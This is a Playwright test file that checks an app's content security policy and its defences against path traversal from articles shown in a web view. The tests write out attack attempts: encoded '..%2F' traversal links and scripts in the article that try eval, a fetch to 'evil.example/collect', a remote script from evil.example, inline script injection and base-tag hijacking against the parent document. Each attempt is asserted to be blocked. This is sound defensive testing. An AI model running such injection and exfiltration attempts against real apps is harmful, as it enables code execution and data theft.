import { expect, type Page, test } from "@playwright/test";
import { startApp, windowOpens } from "./support/app";
import { pagesAtRest } from "./support/motion";
import {
  expectTopScreen,
  openArticle,
  packagedErrorPage,
  routeCount,
  routes,
  tapLink,
  titles,
  topScreen,
  topWebView,
  webViewPath,
} from "./support/screens";

/** Records the content-security-policy violations of the app's document from its start. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    if (window !== window.top) return;
    const seen: string[] = [];
    Object.defineProperty(window, "__violations", { value: seen });
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

/** The article's document: what is evaluated there runs as the packaged page's own script. */
function article(page: Page) {
  return topWebView(page).locator("body");
}

test.describe("the app's own files in an article", () => {
  const tries: [string, (page: Page) => Promise<void>][] = [
    ["a tapped link", (page) => tapLink(page, "..%2F..%2Findex.html")],
    [
      "a script that sets the address",
      (page) =>
        article(page).evaluate(() => {
          window.location.href = "..%2F..%2Findex.html";
        }),
    ],
    [
      "a form sent by post",
      async (page) => {
        await article(page).evaluate(() => {
          const form = document.createElement("form");
          form.method = "post";
          form.action = "..%2F..%2F";
          form.innerHTML = '<button id="send">Send</button>';
          document.body.prepend(form);
        });
        await topWebView(page).locator("#send").click();
      },
    ],
  ];
  for (const [how, go] of tries) {
    test(`${how}: the error page, and no second app starts inside the article`, async ({
      page,
    }) => {
      const hosts = await startApp(page);
      await expect.poll(() => hosts.stats.pings.length).toBe(1);
      await openArticle(page, "howTo");
      await go(page);
      await expect.poll(() => webViewPath(page)).toBe(packagedErrorPage);
      await expect(topWebView(page).getByText("This page could not be loaded")).toBeVisible();
      expect(await routeCount(page)).toBe(2);
      expect(await windowOpens(page)).toEqual([]);
      expect(page.frames()).toHaveLength(2);
      expect(hosts.stats.pings).toHaveLength(1);
    });
  }
});

test.describe("the app's content security policy", () => {
  test("a walk through the app, its fonts, pictures, ads and web pages, breaks none of its rules", async ({
    page,
  }) => {
    const violations = await recordViolations(page);
    await page.route("https://blog.vexoro.example/**", (route) =>
      route.fulfill({
        status: 200,
        contentType: "text/html",
        body: '<!doctype html><title>Privacy</title><h1>Privacy policy</h1><a href="https://other.example/terms">More</a>',
      }),
    );
    await page.route("https://other.example/**", (route) =>
      route.fulfill({ status: 200, contentType: "text/html", body: "<h1>More terms</h1>" }),
    );
    const hosts = await startApp(page, { testAds: { interstitialDelayMs: 0 } });
    await expect.poll(() => hosts.stats.pings.length).toBe(1);
    await page.getByRole("button", { name: titles.howTo }).click();
    await page.getByRole("button", { name: "Close ad" }).click();
    await expectTopScreen(page, titles.howTo);
    await expect(topScreen(page).getByLabel("Advertisement").getByText("Test Ad")).toBeVisible();
    await expect(topWebView(page).locator("img").first()).toHaveJSProperty("complete", true);
    await topScreen(page).locator(".tk-app-bar").getByRole("button", { name: "About" }).click();
    await topScreen(page).getByRole("link", { name: "Terms & Conditions" }).click();
    await expect(topWebView(page).getByRole("heading", { name: "Privacy policy" })).toBeVisible();
    // A tap lands where the link is drawn, so wait until the page has risen into place.
    await pagesAtRest(page);
    await topWebView(page).getByRole("link", { name: "More" }).click();
    await expect(topWebView(page).getByRole("heading", { name: "More terms" })).toBeVisible();

    expect(await violations()).toEqual([]);
    const fonts = await page.evaluate(async () => {
      await document.fonts.ready;
      return [...document.fonts].filter((f) => f.status === "loaded").map((f) => f.family);
    });
    // The drawer's icon faces too: they are loaded once the first screen is up.
    expect(new Set(fonts)).toEqual(
      new Set(["Roboto", "Lato", "MaterialIcons", "FontAwesome5", "FontAwesome5_Solid"]),
    );
  });

  test("a packaged page cannot make the app's document run, embed or send elsewhere", async ({
    page,
  }) => {
    const violations = await recordViolations(page);
    const hosts = await startApp(page);
    await openArticle(page, "howTo");
    const outcomes = await article(page).evaluate(async () => {
      const parent = window.parent;
      const doc = parent.document;
      const tried: Record<string, string> = {};
      try {
        (parent as Window & typeof globalThis).eval("1");
        tried.eval = "ran";
      } catch (error) {
        tried.eval = (error as Error).name;
      }
      try {
        await parent.fetch("https://evil.example/collect", { mode: "no-cors" });
        tried.fetch = "sent";
      } catch (error) {
        tried.fetch = (error as Error).name;
      }
      const script = doc.createElement("script");
      script.src = "https://evil.example/x.js";
      const inline = doc.createElement("script");
      inline.textContent = "window.__inline = true";
      const base = doc.createElement("base");
      base.href = "https://evil.example/";
      const plugin = doc.createElement("object");
      plugin.data = "/favicon.svg";
      plugin.type = "image/svg+xml";
      doc.head.append(script, inline, base);
      doc.body.append(plugin);
      await new Promise((done) => setTimeout(done, 200));
      tried.inline = String((parent as unknown as { __inline?: boolean }).__inline ?? false);
      tried.baseURI = doc.baseURI;
      plugin.remove();
      base.remove();
      return tried;
    });
    expect(outcomes).toEqual({
      eval: "EvalError",
      fetch: "TypeError",
      inline: "false",
      baseURI: page.url(),
    });
    await expect
      .poll(async () => (await violations()).sort())
      .toEqual([
        "base-uri https://evil.example/",
        "connect-src https://evil.example/collect",
        `object-src ${new URL("/favicon.svg", page.url()).href}`,
        "script-src eval",
        "script-src-elem https://evil.example/x.js",
        "script-src-elem inline",
      ]);
    expect(hosts.otherHosts.filter((url) => url.includes("evil.example"))).toEqual([]);
    await expectTopScreen(page, titles.howTo);
    expect(await webViewPath(page)).toBe(`/downloaded_assets${routes.howTo}/index.html`);
  });
});
